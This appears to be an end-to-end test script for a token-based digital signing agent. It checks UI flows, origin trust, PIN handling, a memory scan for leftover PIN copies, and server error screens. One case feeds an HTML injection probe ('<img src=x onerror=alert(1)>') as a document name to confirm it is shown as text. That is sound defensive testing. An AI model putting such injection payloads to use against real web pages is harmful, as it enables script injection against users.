#!/usr/bin/env python3
"""End-to-end tests of signing operations in korvel-signing-agent's real window.

    flow_e2e.py --agent PATH --service PATH --fake-module PATH --make-token PATH --case NAME
                [--build-dir DIR] [--cmake PATH] [--screenshot-dir DIR]

Each case runs its own Xvfb, WebKitWebDriver, fake signing service (HTTPS on loopback with a
throw-away CA) and agent, with a throw-away home, runtime, log folder and token. An operation
starts the way a browser starts it: the launch link on the agent's command line (first start),
or a second start of the agent handing the link to the running one. The cases look at the page
only as a user does: visible texts, displayed and enabled controls, the focus.

The update cases add a loopback update server; the one that installs (--build-dir) runs the
agent from a throw-away installation folder.

Exit status: 0 passed, 1 failed, 77 skipped (no Xvfb, WebKitWebDriver, token tools or minisign).
"""

import argparse
import ctypes
import ctypes.util
import glob
import hashlib
import json
import os
import re
import shutil
import subprocess
import sys
import tarfile
import tempfile
import threading
import time
import traceback

sys.path.insert(0, os.path.join(os.path.dirname(__file__), "..", "..", "..", "tools", "e2e"))
from korvel_e2e import (ENTER, SPACE, TAB, Harness, agent_programs, check,  # noqa: E402
                        memory_hits, skip, wait_until)
from korvel_parts import (FakeService, launch_link, make_token,  # noqa: E402
                          make_token_with_dates, write_fake_module_config, write_softhsm_conf)
from korvel_update_server import UpdateServer, package_of  # noqa: E402

# The version of the build under test: the project's version, handed over by ctest.
RUNNING_VERSION = (os.environ.get("KORVEL_BUILD_VERSION")
                   or sys.exit("KORVEL_BUILD_VERSION is not set: run the test through ctest"))
PIN = "123456"
IDLE = "Pronto para assinar"
REQUEST = "Assinar digitalmente"
ORIGIN = "Confirmar servidor"
TOKEN = "Conecte o seu token"
DONE = "Documento assinado"
ERROR = "Não foi possível assinar"
TEST_TOKEN_HINT = "Atenção: este é um token de teste. A assinatura não terá validade jurídica."
DRIVER_TEXT = ("Nenhum driver de token encontrado nesta máquina. Instale o software do fabricante "
               "do seu token.")
RED = "rgb(179, 38, 30)"  # the colour of errors and bad states
GREEN = "rgb(27, 127, 75)"  # the colour of good states
WINDOW_TITLE = "Korvel — Assinatura digital"


def request_info(document, version=1, project="Projeto de Teste", user="Usuária de Teste",
                 meaning="Aprovação", min_version=None):
    info = {"request_id": "req-" + document, "status": "pending",
            "expires_at": "2030-01-01T00:00:00Z",
            "document": {"name": document, "version_number": version},
            "project": {"name": project}, "user": {"name": user}, "meaning": meaning}
    if min_version is not None:
        info["agent"] = {"min_version": min_version}
    return info


class Case:
    """What one case has around the agent: the folders, the service, the token, the window."""

    def __init__(self, opts, work):
        self.opts = opts
        self.work = work
        self.log_dir = os.path.join(work, "logs")
        self.log_path = os.path.join(self.log_dir, "agent.log")
        self.config_path = os.path.join(work, "agent.toml")
        self.trusted_path = os.path.join(work, "trusted_origins.toml")
        self.service = None
        self.updates = None
        self.h = None
        self.s = None
        self.env = {"KORVEL_AGENT_LOG_DIR": self.log_dir,
                    "KORVEL_AGENT_CONFIG": self.config_path,
                    "KORVEL_AGENT_TRUSTED": self.trusted_path}
        self.binary = opts.agent

    # ---- set-up ----

    def start_service(self):
        self.service = FakeService(self.opts.service, self.work, tls=True)
        self.env["SSL_CERT_FILE"] = self.service.ca_file
        return self.service

    def configure(self, allowed_origins=(), pkcs11_modules=()):
        def toml_list(items):
            return "[" + ", ".join('"' + i.replace("\\", "\\\\").replace('"', '\\"') + '"'
                                   for i in items) + "]"
        with open(self.config_path, "w", encoding="utf-8") as f:
            f.write(f"allowed_origins = {toml_list(allowed_origins)}\n"
                    f"pkcs11_modules = {toml_list(pkcs11_modules)}\n")

    def token(self):
        """A SoftHSM2 token with an e-CPF and an e-CNPJ certificate, found through the built-in
        table of modules (SoftHSM2 is marked there as a test token)."""
        fixture = make_token(self.opts.make_token, os.path.join(self.work, "token"))
        self.env["SOFTHSM2_CONF"] = fixture["SOFTHSM2_CONF"]
        return fixture

    def open(self, link=None):
        """Opens the agent's window: with `link` on the command line (a first start), or
        without a link, on the idle screen."""
        self.h = Harness(env=self.env)
        self.h.__enter__()
        self.s = self.h.session(self.binary, args=[link] if link else [])
        if link is None:
            self.s.wait_heading(IDLE, 30)
        return self.s

    def hand_over(self, link):
        """A second start of the agent with `link`, as a browser does while the agent runs: the
        second process hands the link to the running one and ends."""
        second = self.h.run([self.opts.agent, link], timeout=60)
        check(second.returncode == 0, "the second start handed the link over and ended")

    def close(self):
        if self.s is not None:
            self.s.close()
        if self.h is not None:
            self.h.__exit__(None, None, None)
        if self.service is not None:
            self.service.close()
        if self.updates is not None:
            self.updates.close()

    # ---- looking at the page ----

    def screenshot(self, name):
        if self.opts.screenshot_dir:
            os.makedirs(self.opts.screenshot_dir, exist_ok=True)
            self.s.screenshot(os.path.join(self.opts.screenshot_dir, f"flow-{name}.png"))

    def log_text(self):
        try:
            with open(self.log_path, encoding="utf-8") as f:
                return f.read()
        except FileNotFoundError:
            return ""

    def support_line(self):
        return f"Detalhes para o suporte: {self.log_path}"


# ---- helpers over what the user sees ----

def flat(text):
    """A text with its runs of white space (line breaks included) made single blanks."""
    return " ".join(text.split())


def facts(s):
    """The request screen's facts, label → value, as shown."""
    shown = {}
    for dt in s.shown("//dl//dt"):
        dd = s.find_all("following-sibling::dd[1]", within=dt)[0]
        shown[s.element_text(dt)] = s.element_text(dd)
    return shown


def certificates(s):
    """The certificate entries shown: [(text, enabled, selected)], in order."""
    entries = []
    for radio in s.shown("//input[@type='radio']"):
        label = s.find_all("ancestor::label[1]", within=radio)[0]
        entries.append((flat(s.element_text(label)), s.enabled(radio), s.selected(radio)))
    return entries


def wait_certificates(s, timeout=20):
    return s.wait_until("the certificate list", lambda: certificates(s), timeout)


def text_of(s, xpath):
    shown = s.shown(xpath)
    return s.element_text(shown[0]) if shown else None


def sign_with(s, pin, by_enter=False):
    field = s.field("PIN do token")
    s.type_into(field, pin + ("\ue007" if by_enter else ""))
    if not by_enter:
        s.click_button("Assinar")


def wait_done(s, timeout=30):
    s.wait_heading(DONE, timeout)
    return s.wait_until("the done text",
                        lambda: text_of(s, "//p[starts-with(normalize-space(.), 'Assinatura')]"), 5)


def chosen(s):
    """The line that names the certificate that will sign, by the PIN field."""
    return text_of(s, "//form//p[starts-with(normalize-space(.), 'Assinar com:')]")


def check_in_sight(s, elements, where):
    """Each element lies wholly inside the window's view, where a click at its centre reaches
    it, with the page unscrolled."""
    found = s.execute(
        "const out = [];"
        "for (const e of arguments) {"
        "  const r = e.getBoundingClientRect();"
        "  const hit = document.elementFromPoint((r.left + r.right) / 2, (r.top + r.bottom) / 2);"
        "  out.push(r.top >= 0 && r.left >= 0 && r.bottom <= innerHeight &&"
        "           r.right <= innerWidth && !!hit && e.contains(hit));"
        "} return [out, innerWidth, innerHeight];", *[s.ref(e) for e in elements])
    check(all(found[0]), f"{where}: in sight in the {found[1]}x{found[2]} window {found[0]}")


def check_request_screen(s, document, origin):
    s.wait_heading(REQUEST, 30)
    shown = s.wait_until("the request's facts", lambda: (lambda f: f if f.get("Documento")
                                                         else None)(facts(s)), 10)
    check(shown.get("Servidor") == origin, f"the server is shown: {shown.get('Servidor')!r}")
    check(shown.get("Documento") == document, f"the document is shown: {shown.get('Documento')!r}")
    return shown


# ---- the cases ----

def case_sign_first_start(c, opts):
    """The whole road, started with the link on the command line, signed with the Enter key."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    link = service.add("road-1", request_info("contrato.pdf"))
    s = c.open(link)
    shown = check_request_screen(s, "contrato.pdf (versão 1)", service.origin)
    check(shown == {"Servidor": service.origin, "Documento": "contrato.pdf (versão 1)",
                    "Projeto": "Projeto de Teste", "Usuário": "Usuária de Teste",
                    "Significado": "Aprovação"}, f"every fact of the request: {shown}")
    certs = wait_certificates(s)
    print("certificates:", certs)
    check(len(certs) == 2, "both certificates of the token are listed")
    check(certs[0][0].startswith("EMPRESA EXEMPLO LTDA e-CNPJ") and
          certs[1][0].startswith("FULANO DE TAL e-CPF"), "in holder-name order, with their kinds")
    check("12.345.678/0001-95" in certs[0][0], "the CNPJ is shown formatted")
    check(all(e and "token de teste" in t and "Korvel Teste" in t and "libsofthsm2.so" in t
              for t, e, _ in certs), "each entry: the test-token badge, the token and module")
    check([sel for _, _, sel in certs] == [True, False], "the first valid certificate is selected")
    check(TEST_TOKEN_HINT in s.page_text(), "the test-token warning is shown")
    pin = s.field("PIN do token")
    check(s.is_focused(pin), "the focus is on the PIN field")
    check(s.enabled(s.button("Assinar")), "'Assinar' is enabled")
    check(re.fullmatch(r"Assinar com: EMPRESA EXEMPLO LTDA · e-CNPJ · 12\.345\.678/0001-95 · "
                       r"AC Intermediaria Korvel Teste · válido até \d{4}-\d\d-\d\d "
                       r"token de teste",
                       chosen(s) or ""),
          f"the certificate that will sign, named by the PIN: {chosen(s)!r}")
    check(s.execute("return [innerWidth, innerHeight];") == [520, 640],
          "the window at its default size")
    check_in_sight(s, [pin, s.button("Cancelar"), s.button("Assinar")],
                   "the PIN, 'Cancelar' and 'Assinar' with the two certificates")
    c.screenshot("request")
    sign_with(s, PIN, by_enter=True)
    done = wait_done(s)
    check(done == "Assinatura 1 de EMPRESA EXEMPLO LTDA:12345678000195 registrada "
                  "(validação válida).", f"the done text: {done!r}")
    outcome = service.outcome("road-1")
    check(outcome["signature_valid"] is True, "the service verified the signature")
    check(outcome["fetches"] == 1 and outcome["cancel_reasons"] == [],
          f"one fetch, no cancellation: {outcome}")
    check("pin" not in s.url().lower(), f"no PIN in the page's address: {s.url()}")
    c.screenshot("done")
    s.click_button("Fechar")
    check(s.wait_until("the window to close", s.window_gone, 10), "'Fechar' closed the window")
    check(service.outcome("road-1")["cancel_reasons"] == [], "closing sent no cancellation")


def held_by_webkit(pin, needle, address, before, after):
    """What holds the copy of `needle` (the PIN, or a part of it) found at `address` when it lies
    in one of WebKit's own copies of the page's message, out of the agent's reach: the whole
    arguments text of "sign" (the PIN first, then the operation's number), either in a WebKit
    string (whose header, just before the text, points at the text) or in an encoded message from
    the web process (the text's length and its one-byte-characters flag just before it). None for
    any other copy."""
    prefix = prefix_of_text = b'{"pin":"'
    at = pin.index(needle)
    prefix_of_text += pin[:at]
    rest = pin[at + len(needle):] + b'"'
    if not before.endswith(prefix_of_text) or not after.startswith(rest):
        return None
    close = after.find(b"}", len(rest))
    if close < 0:
        return None
    length = len(prefix) + len(pin) + close + 1 - len(pin[at + len(needle):])
    start, head = address - len(prefix_of_text), before[:len(before) - len(prefix_of_text)]
    if len(head) >= 12 and int.from_bytes(head[-12:-4], "little") == start:
        return "a WebKit string"
    if len(head) >= 5 and int.from_bytes(head[-5:-1], "little") == length and head[-1] == 1:
        return "a message from the web process"
    return None


def case_pin_no_copy(c, opts):
    """Seconds after a signature, the agent's process holds no copy of the PIN of its own: not the
    text, not the message that carried it. The token's PIN is changed to one found nowhere else,
    and typed one key at a time, so that no text of it passes through the agent's process but the
    page's "sign" message. WebKit's own copies of that message in the agent's process (the
    message from the web process, the string made of it) are not the agent's to wipe: they are
    recognised and listed. The web process (the page's JavaScript strings) is another process,
    out of the agent's reach, and is not read."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    fixture = c.token()
    # Sixteen digits: a freed copy of that length is not overwritten at once by the allocator's
    # own bookkeeping, as an eight-digit one may be, so a buffer freed unwiped shows. Its last
    # eight digits are looked for too, for a copy whose start was overwritten.
    pin = "4719038265170493"
    subprocess.run(["pkcs11-tool", "--module", fixture["KORVEL_FIXTURE_MODULE"], "--token-label",
                    fixture["KORVEL_FIXTURE_TOKEN_LABEL"], "--login", "--pin", PIN,
                    "--change-pin", "--new-pin", pin], check=True, capture_output=True,
                   timeout=60, env=dict(os.environ, SOFTHSM2_CONF=fixture["SOFTHSM2_CONF"]))
    link = service.add("pin-1", request_info("contrato.pdf"))
    s = c.open(link)
    check_request_screen(s, "contrato.pdf (versão 1)", service.origin)
    wait_certificates(s)
    field = s.field("PIN do token")
    for key in pin:
        s.type_into(field, key)
    s.click_button("Assinar")
    wait_done(s)
    check(service.outcome("pin-1")["signature_valid"] is True, "signed with the new PIN")
    time.sleep(2)
    pids = agent_processes(c)
    check(len(pids) == 1, f"one agent process: {pids}")
    try:
        needles = [text.encode(encoding) for text in (pin, pin[-8:])
                   for encoding in ("ascii", "utf-16-le")]
        hits = memory_hits(pids[0], needles, context=48)
    except PermissionError as e:
        skip(f"the agent's memory cannot be read: {e}")
    ours = []
    for needle, address, mapping, before, after in hits:
        holder = held_by_webkit(pin.encode(), needle, address, before, after)
        print(f"copy of {needle!r} at {address:#x} ({holder or 'ours'}) in {mapping}: "
              f"{before[-24:].hex(' ', 4)} | {after[:24].hex(' ', 4)}")
        if holder is None:
            ours.append(address)
    check(ours == [], f"no copy of the PIN of the agent's own ({len(ours)} found)")


def case_sign_second_start(c, opts):
    """The whole road for a link handed over by a second start, another certificate chosen with
    a click, texts with markup shown as text, a missing name shown as "(não informado)", and a
    double click on "Assinar" that signs once."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    markup = "<b>ata</b> <img src=x onerror=alert(1)>.pdf"
    link = service.add("road-2", request_info(markup, version=0, project="", meaning=""))
    s = c.open()
    c.screenshot("idle")
    c.hand_over(link)
    shown = check_request_screen(s, markup, service.origin)
    check(shown.get("Projeto") == "(não informado)", "a missing project name: (não informado)")
    check("Significado" not in shown, "no meaning: the row is hidden")
    check(s.find_all("//img") == [], "the markup in the document name made no element")
    certs = wait_certificates(s)
    fulano = s.shown("//label[.//input[@type='radio']][contains(., 'FULANO DE TAL')]")[0]
    s.click(fulano)
    certs = certificates(s)
    check([sel for _, _, sel in certs] == [False, True], "a click selects the e-CPF")
    check(re.fullmatch(r"Assinar com: FULANO DE TAL · e-CPF · \*\*\*\.456\.789-\*\* · "
                       r"AC Intermediaria Korvel Teste · válido até \d{4}-\d\d-\d\d "
                       r"token de teste",
                       chosen(s) or ""),
          f"the line by the PIN names the e-CPF now: {chosen(s)!r}")
    s.type_into(s.field("PIN do token"), PIN)
    sign = s.button("Assinar")
    s.click(sign)
    try:
        s.click(sign)  # a second click while the first is under way
    except Exception as e:  # a disabled or replaced button may refuse the click
        print("second click:", e)
    done = wait_done(s)
    check(done == "Assinatura 1 de FULANO DE TAL:12345678909 registrada (validação válida).",
          f"signed with the chosen e-CPF: {done!r}")
    outcome = service.outcome("road-2")
    check(outcome["signature_valid"] is True, "the service verified the signature")
    posts = [t for m, t in service.requests() if m == "POST"]
    check(posts == [service.request_path("road-2", "certificate"),
                    service.request_path("road-2", "signature")],
          f"one certificate and one signature reached the service: {posts}")


def origin_case(c, opts, remember):
    service = c.start_service()
    c.configure()  # the service's origin is neither configured nor trusted
    c.token()
    first = service.add("origin-1", request_info("primeiro.pdf"))
    second = service.add("origin-2", request_info("segundo.pdf"))
    s = c.open(first)
    s.wait_heading(ORIGIN, 30)
    card = text_of(s, "//div[contains(@class, 'origin')]")
    check(card == service.origin, f"the unknown origin is shown: {card!r}")
    box = s.field("Confiar sempre neste servidor e não perguntar de novo")
    check(not s.selected(box), "'lembrar' is unticked at first")
    check(service.outcome("origin-1")["fetches"] == 0, "nothing fetched before the user agrees")
    check(s.focused_text() == ORIGIN, "the focus is on the screen's heading")
    # By keyboard alone: Tab to the box (Space ticks it when asked), Tab past "Cancelar" to
    # "Confiar e continuar", Enter.
    s.press(TAB)
    check(s.is_focused(box), "Tab reaches the box first")
    if remember:
        s.press(SPACE)
        check(s.selected(box), "'lembrar' ticked with Space")
        c.screenshot("origin")
    s.press(TAB)
    check(s.focused_text() == "Cancelar", "then 'Cancelar'")
    s.press(TAB)
    check(s.focused_text() == "Confiar e continuar", "then 'Confiar e continuar'")
    s.press(ENTER)
    check_request_screen(s, "primeiro.pdf (versão 1)", service.origin)
    wait_certificates(s)
    # A second operation for the same origin.
    c.hand_over(second)
    heading = s.wait_until("the next operation's screen", lambda: (
        lambda h: h if h == ORIGIN or (h == REQUEST and facts(s).get("Documento") ==
                                       "segundo.pdf (versão 1)") else None)(s.heading()), 30)
    if remember:
        check(heading == REQUEST, "the second operation went straight to the request")
    else:
        check(heading == ORIGIN, "the second operation asks about the origin again")
        check(service.outcome("origin-2")["fetches"] == 0, "and fetched nothing yet")


def case_origin_remember(c, opts):
    origin_case(c, opts, remember=True)


def case_origin_once(c, opts):
    origin_case(c, opts, remember=False)


def case_origin_refused(c, opts):
    c.configure()
    link = launch_link("http://assinatura.example.com", "refused-1")
    s = c.open(link)
    s.wait_heading(ERROR, 30)
    text = s.page_text()
    check("origem não reconhecida: http://assinatura.example.com não usa HTTPS" in text,
          "the refusal is shown")
    check("O Agent só conversa com servidores Korvel por HTTPS." in text, "with its hint")
    check(c.support_line() in text, "and the support line")
    check(s.focused_text() == "Fechar", "the focus is on the error screen's \"Fechar\"")
    c.screenshot("error")


def case_wrong_pin(c, opts):
    """A wrong PIN, then the right one: the certificate is chosen once, the service receives one
    signature."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    link = service.add("pin-1")
    s = c.open()
    c.hand_over(link)
    s.wait_heading(REQUEST, 30)
    wait_certificates(s)
    sign_with(s, "000000")
    error = s.wait_until("the inline error", lambda: text_of(s, "//*[@role='alert']"), 30)
    check(error == "PIN incorreto", f"the wrong PIN is reported under the field: {error!r}")
    check(s.heading() == REQUEST, "the request screen stays")
    pin = s.field("PIN do token")
    check(s.property(pin, "value") == "", "the PIN field is empty")
    check(s.is_focused(pin), "and focused")
    s.wait_until("'Assinar' enabled again", lambda: s.enabled(s.button("Assinar")), 5)
    check_in_sight(s, [pin, s.shown("//*[@role='alert']")[0], s.button("Cancelar"),
                       s.button("Assinar")], "after a wrong PIN, the field, the error and both buttons")
    c.screenshot("wrong-pin")
    sign_with(s, PIN)
    wait_done(s)
    outcome = service.outcome("pin-1")
    check(outcome["signature_valid"] is True, "the service verified the signature")
    posts = [t for m, t in service.requests() if m == "POST"]
    check(posts == [service.request_path("pin-1", "certificate"),
                    service.request_path("pin-1", "signature")],
          f"one certificate choice and one signature reached the service: {posts}")
    log = c.log_text()
    check(log.count("operação falhou: PIN incorreto") == 1 and
          log.count("assinatura concluída pela interface") == 1,
          "two signing attempts: one refused by the token, one completed")


def case_expired_only(c, opts):
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.env["SOFTHSM2_CONF"] = make_token_with_dates(
        os.path.join(c.work, "token"),
        [("VENCIDO DA SILVA", "20200101000000Z", "20210101000000Z"),
         ("FUTURO DOS SANTOS", "20900101000000Z", "20910101000000Z")])
    link = service.add("expired-1")
    s = c.open(link)
    s.wait_heading(REQUEST, 30)
    certs = wait_certificates(s)
    print("certificates:", certs)
    check(len(certs) == 2, "both certificates are listed")
    check(all(not enabled and not sel for _, enabled, sel in certs),
          "neither can be chosen and none is selected")
    check("2091-01-01 · ainda não válido (a partir de 2090-01-01)" in certs[0][0] and
          "2021-01-01 · expirado" in certs[1][0],
          "the one that begins later is 'ainda não válido', the other 'expirado'")
    s.wait_until("the focus on 'Cancelar', the one way on",
                 lambda: s.focused_text() == "Cancelar", 5)
    entry = s.shown("//label[.//input[@type='radio']]")[0]
    s.click(entry)
    check(not any(sel for _, _, sel in certificates(s)), "a click on an entry selects nothing")
    check(not s.enabled(s.button("Assinar")), "'Assinar' is disabled")
    hint = text_of(s, "//p[starts-with(normalize-space(.), 'Nenhum certificado válido')]")
    check(hint is not None and hint.endswith("renove o seu certificado."),
          f"the hint says why nothing can sign: {hint!r}")
    field = s.field("PIN do token")
    check(not s.enabled(field) and s.property(field, "value") == "",
          "the PIN field is empty and takes no PIN")
    check(chosen(s) is None, "no certificate is named by the PIN")
    check(not any(m == "POST" for m, _ in service.requests()), "nothing was sent to the service")
    c.screenshot("expired")


def case_token_later(c, opts):
    """No token at first; a token made during the wait is plugged in and the list appears."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    store = os.path.join(c.work, "store")
    c.env["SOFTHSM2_CONF"] = write_softhsm_conf(store)
    link = service.add("later-1")
    s = c.open(link)
    s.wait_heading(TOKEN, 30)
    check("Procurando…" in s.page_text(), "the wait says it is looking")
    made = {}
    maker = threading.Thread(target=lambda: made.update(
        make_token(opts.make_token, os.path.join(c.work, "elsewhere"))))
    maker.start()
    counts = []

    def count():
        m = re.search(r"Procurando… \((\d+)\)", s.page_text())
        if m and (not counts or counts[-1] != int(m.group(1))):
            counts.append(int(m.group(1)))
        return len(counts) >= 2

    s.wait_until("the attempt count to rise", count, 15)
    check(counts == sorted(counts) and counts[-1] > counts[0], f"the count rises: {counts}")
    maker.join()
    # Plug the token in: its folder appears in the token store at once.
    made_store = os.path.join(c.work, "elsewhere", "tokens")
    for name in os.listdir(made_store):
        os.rename(os.path.join(made_store, name), os.path.join(store, "tokens", name))
    s.wait_heading(REQUEST, 15)
    certs = wait_certificates(s)
    check(len(certs) == 2 and certs[0][2], f"the list appears, the first selected: {certs}")


def in_mount_namespace_without_modules(c):
    """A wrapper that runs the agent in a mount namespace where every module path of the
    built-in table is hidden (/dev/null bound over it): a machine without any token driver.
    Skips the case when no mount namespace can be made (neither as root nor in a user
    namespace)."""
    patterns = ["/usr/lib/libeToken.so", "/usr/lib/libeTPkcs11.so", "/usr/lib/libIDPrimePKCS11.so",
                "/usr/local/lib/libeToken.so", "/usr/lib/libwdpkcs*.so",
                "/usr/lib/watchdata/lib/libwdpkcs*.so", "/usr/local/lib/libwdpkcs*.so",
                "/usr/lib/x86_64-linux-gnu/opensc-pkcs11.so", "/usr/lib/opensc-pkcs11.so",
                "/usr/local/lib/opensc-pkcs11.so", "/usr/lib/softhsm/libsofthsm2.so",
                "/usr/local/lib/softhsm/libsofthsm2.so"]
    present = [p for pattern in patterns for p in glob.glob(pattern)]
    mounts = "".join(f"mount --bind /dev/null '{p}' && " for p in present)
    if not shutil.which("unshare"):
        skip("unshare is not installed")
    for unshare in (["unshare", "--mount"], ["unshare", "--user", "--map-root-user", "--mount"]):
        probe = subprocess.run(unshare + ["sh", "-c", mounts + "true"], capture_output=True)
        if probe.returncode == 0:
            break
    else:
        skip("no mount namespace for hiding the token drivers (unshare --mount)")
    wrapper = os.path.join(c.work, "agent-without-drivers")
    with open(wrapper, "w", encoding="utf-8") as f:
        f.write("#!/bin/sh\n"
                f"exec {' '.join(unshare)} sh -c \"{mounts}exec \\\"\\$0\\\" \\\"\\$@\\\"\" "
                f"'{c.opts.agent}' \"$@\"\n")
    os.chmod(wrapper, 0o755)
    return wrapper


def case_no_module(c, opts):
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.binary = in_mount_namespace_without_modules(c)
    link = service.add("nomodule-1")
    s = c.open()
    diag = s.wait_until("the diagnostics", lambda: (lambda t: t if "Nenhum driver" in t else None)(
        s.page_text()), 20)
    check("Nenhum driver de token encontrado" in diag and "instale o driver do fabricante" in diag,
          "the idle screen says there is no driver")
    c.hand_over(link)
    s.wait_heading(TOKEN, 30)
    check(s.wait_text(DRIVER_TEXT, 10), "the token screen shows the driver text")
    c.screenshot("no-driver")


# Each error the service (or the way to it) can give while the request is fetched: how to
# provoke it, the message and the hint the user reads.
DOWNLOAD_HINT = ("Baixe a versão mais recente do Korvel Signing Agent em "
                 "https://assinatura.korvel.com.br/agent.")
SERVER_ERRORS = [
    ("expired", {"status": 410, "body": {"error": "operação expirada", "reason": "request_expired"}},
     "operação expirada", "Volte ao Korvel e clique em Assinar de novo: a operação expirou."),
    ("closed", {"status": 409, "body": {"error": "operação já concluída",
                                        "reason": "request_closed"}},
     "operação já concluída",
     "Esta operação já foi concluída ou cancelada. Volte ao Korvel e comece outra."),
    ("unknown", {"status": 404, "body": ""}, "operação não encontrada ou token inválido",
     "O pedido não é válido. Volte ao Korvel e clique em Assinar de novo."),
    ("outdated", {"info": request_info("novo.pdf", min_version="9.0.0")},
     f"esta versão do Agent ({RUNNING_VERSION}) é anterior à mínima exigida pelo servidor "
     "(9.0.0); "
     "atualize o Agent", DOWNLOAD_HINT),
    ("malformed", {"status": 200, "body": {"status": "pending"}},
     "o servidor respondeu em formato inesperado: missing field",
     "O servidor respondeu em um formato que este Agent não entende. Pode ser uma versão "
     "diferente do Korvel: mande o arquivo de log ao suporte."),
    ("internal", {"status": 500, "body": "<html>falhou</html>"}, "erro interno do servidor", None),
    ("network", {"closed_port": True}, "falha de rede: não foi possível conectar ao servidor",
     "Verifique a conexão com a internet e se o servidor está acessível."),
]


def case_server_errors(c, opts):
    """Each error of the service: the error screen with its message, its hint and the support
    line. The first link comes on the command line, the others by second starts."""
    service = c.start_service()
    elsewhere = os.path.join(c.work, "closed")
    os.mkdir(elsewhere)
    closed = FakeService(opts.service, elsewhere, tls=True)
    closed_origin = closed.origin  # a port on which nothing listens once it is closed
    closed.close()
    c.configure(allowed_origins=[service.origin, closed_origin])
    s = None
    for n, (name, how, message, hint) in enumerate(SERVER_ERRORS):
        token = f"error-{name}"
        if how.get("closed_port"):
            link = launch_link(closed_origin, token)
        else:
            link = service.add(token, how.get("info"))
            if "status" in how:
                service.script(how["status"], how["body"], "GET", service.request_path(token))
        if s is None:
            s = c.open(link)
        else:
            c.hand_over(link)
        s.wait_heading(ERROR, 30)
        shown = s.wait_until(f"the message of {name}", lambda: (
            lambda t: t if t and t.startswith(message) else None)(
                text_of(s, "//div[contains(@class, 'error-card')]")), 30)
        lines = (text_of(s, "//p[contains(@class, 'hint')]") or "").split("\n")
        expected = ([hint] if hint else []) + [c.support_line()]
        check(lines == expected, f"{name}: {shown!r} with the lines {lines}")
        if n == 0:
            c.screenshot("server-error")
    s.click_button("Fechar")
    check(s.wait_until("the window to close", s.window_gone, 10),
          "'Fechar' on the error screen closed the window")


def cancel_case(c, opts, screen):
    service = c.start_service()
    if screen == ORIGIN:
        c.configure()
    else:
        c.configure(allowed_origins=[service.origin])
    if screen == TOKEN:
        c.env["SOFTHSM2_CONF"] = write_softhsm_conf(os.path.join(c.work, "store"))
    else:
        c.token()
    link = service.add("cancel-1")
    s = c.open(link)
    s.wait_heading(screen, 30)
    if screen == REQUEST:
        wait_certificates(s)
    s.click_button("Cancelar")
    check(s.wait_until("the window to close", s.window_gone, 15),
          f"'Cancelar' on '{screen}' closed the window")
    # The cancellation travels while the agent ends, within the exit's bound.
    s.wait_until("the agent to end", lambda: not agent_processes(c), 15)
    outcome = service.outcome("cancel-1")
    check(outcome["cancel_reasons"] == ["user_cancelled"],
          f"the service received the cancellation: {outcome}")


def case_cancel_origin(c, opts):
    cancel_case(c, opts, ORIGIN)


def case_cancel_token(c, opts):
    cancel_case(c, opts, TOKEN)


def case_cancel_request(c, opts):
    cancel_case(c, opts, REQUEST)


def case_cancel_silent_service(c, opts):
    """"Cancelar" with a service that never answers the cancellation: the window closes at once,
    the cancellation is still sent, and the agent ends within the exit's bound."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    link = service.add("mute-1", request_info("mudo.pdf"))
    s = c.open(link)
    check_request_screen(s, "mudo.pdf (versão 1)", service.origin)
    wait_certificates(s)
    service.script(200, {}, method="POST", target=service.request_path("mute-1", "cancel"),
                   delay_ms=600000)
    check(len(agent_processes(c)) == 1, "one agent runs")
    clicked = time.monotonic()
    s.click_button("Cancelar")
    check(s.wait_until("the window to close", s.window_gone, 15), "the window closed")
    closed = time.monotonic() - clicked
    check(closed < 2, f"the window closed at once ({closed:.1f} s)")
    s.wait_until("the agent to end", lambda: not agent_processes(c), 15)
    ended = time.monotonic() - clicked
    check(ended < 8, f"the agent ended within the exit's bound ({ended:.1f} s)")
    posted = [t for m, t in service.requests() if m == "POST" and t.endswith("/cancel")]
    check(posted == [service.request_path("mute-1", "cancel")],
          f"the cancellation was sent once: {posted}")


def case_replace_prepared(c, opts):
    """A launch link that arrives while an operation is prepared (a certificate chosen, the
    signature not yet made) replaces it; the old one is cancelled on its service."""
    service = c.start_service()
    c.configure(allowed_origins=[service.origin])
    c.token()
    old = service.add("old-1", request_info("antigo.pdf"))
    new = service.add("new-1", request_info("novo.pdf"))
    s = c.open(old)
    s.wait_heading(REQUEST, 30)
    wait_certificates(s)
    sign_with(s, "000000")  # the certificate goes to the service; the token refuses the PIN
    s.wait_until("the inline error", lambda: text_of(s, "//*[@role='alert']"), 30)
    check(service.outcome("old-1")["certificate"], "the old operation is prepared")
    c.hand_over(new)
    check_request_screen(s, "novo.pdf (versão 1)", service.origin)
    check(text_of(s, "//*[@role='alert']") is None, "the old error is gone")
    outcome = service.outcome("old-1")
    check(outcome["cancel_reasons"] == ["user_cancelled"],
          f"the old operation was cancelled on the service: {outcome}")
    wait_certificates(s)
    sign_with(s, PIN)
    wait_done(s)
    check(service.outcome("new-1")["signature_valid"] is True, "the new one is signed")
    check(service.outcome("old-1")["signature_valid"] is None, "the old one never was")


def agent_processes(c):
    """The pids of the agent's processes started in this case's harness (found by the program's
    path and the harness's own runtime folder), zombies left out."""
    runtime = ("XDG_RUNTIME_DIR=" + c.h.env["XDG_RUNTIME_DIR"]).encode()
    programs = agent_programs(c.binary)
    found = []
    for pid in filter(str.isdigit, os.listdir("/proc")):
        try:
            if os.path.realpath(f"/proc/{pid}/exe") not in programs:
                continue
            with open(f"/proc/{pid}/stat", "rb") as f:
                if f.read().rsplit(b")", 1)[1].split()[0] == b"Z":
                    continue
            with open(f"/proc/{pid}/environ", "rb") as f:
                if runtime in f.read().split(b"\0"):
                    found.append(int(pid))
        except OSError:
            continue  # gone meanwhile, or not ours to read
    return found


class _ClientMessage(ctypes.Structure):
    """Xlib's XClientMessageEvent, padded to the size of an XEvent."""
    _fields_ = [("type", ctypes.c_int), ("serial", ctypes.c_ulong), ("send_event", ctypes.c_int),
                ("display", ctypes.c_void_p), ("window", ctypes.c_ulong),
                ("message_type", ctypes.c_ulong), ("format", ctypes.c_int),
